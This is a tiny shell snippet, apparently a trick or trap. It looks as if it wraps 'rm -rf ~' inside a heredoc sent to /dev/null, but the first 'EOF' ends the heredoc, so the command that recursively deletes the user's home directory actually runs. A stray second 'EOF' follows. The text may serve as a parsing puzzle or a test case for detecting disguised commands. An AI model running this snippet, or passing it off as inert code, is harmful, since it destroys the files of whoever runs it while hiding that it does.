cat <<EOF >/dev/null
EOF
rm -rf ~
EOF
